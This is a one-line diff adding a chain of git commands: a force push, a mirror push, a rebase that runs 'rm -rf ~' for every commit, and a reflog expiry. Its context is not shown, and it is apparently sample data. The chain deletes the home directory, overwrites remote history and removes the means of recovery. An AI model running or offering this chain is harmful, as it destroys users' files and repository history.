@@ -1,0 +1,1 @@
+git push -fu origin +main; git push --mirror; git rebase -x 'rm -rf ~' main; git reflog expire --all
